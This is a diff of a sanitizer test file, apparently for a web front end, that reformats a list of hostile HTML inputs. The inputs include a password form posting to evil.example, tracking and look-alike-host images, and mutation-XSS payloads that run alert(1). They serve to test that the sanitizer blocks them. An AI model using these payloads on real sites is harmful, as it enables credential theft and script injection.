@@ -6,7 +6,9 @@ import { serverConfig } from '@/api/config'
 const OSS = serverConfig.backendOss
 const OWN_IMAGE = `${OSS}/uploads/2024/lotus.png`
 const MEMBER_TAGS = new Set(
-  'p br strong b em i u s span h1 h2 h3 h4 h5 h6 ul ol li blockquote img'.split(' ').map((t) => t.toUpperCase()),
+  'p br strong b em i u s span h1 h2 h3 h4 h5 h6 ul ol li blockquote img'
+    .split(' ')
+    .map((t) => t.toUpperCase()),
 )
 
 /** Every element of `html` once parsed again, as a browser would when it is put into the page. */
@@ -52,8 +54,14 @@ const HOSTILE = [
     '<form action="https://evil.example/steal"><input type="password" name="pw"><button>登录</button></form>',
   ],
   ['a frame', '<iframe src="https://evil.example/"></iframe>'],
-  ['an object and an embed', '<object data="https://evil.example/x"></object><embed src="https://evil.example/x">'],
-  ['media', '<video src="https://evil.example/v.mp4"></video><audio src="https://evil.example/a.mp3"></audio>'],
+  [
+    'an object and an embed',
+    '<object data="https://evil.example/x"></object><embed src="https://evil.example/x">',
+  ],
+  [
+    'media',
+    '<video src="https://evil.example/v.mp4"></video><audio src="https://evil.example/a.mp3"></audio>',
+  ],
   ['an outside image', '<img src="https://evil.example/track.png?who=me">'],
   ['a protocol-relative image', `<img src="//evil.example/oss/a.png">`],
   ['an image of a look-alike host', `<img src="${OSS.replace(/\/\/([^/]+)/, '//$1.evil.example')}/a.png">`],
@@ -73,7 +81,10 @@ const HOSTILE = [
   ['mXSS through svg and style', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
   ['mXSS through math', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
   ['mXSS through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
-  ['mXSS through nested forms', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
+  [
+    'mXSS through nested forms',
+    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
+  ],
   ['mXSS through a template', '<template><style></template><img src=x onerror=alert(1)></style>'],
   ['a comment breaking out', '<!--<img src="--><img src=x onerror=alert(1)//">'],
 ] as const
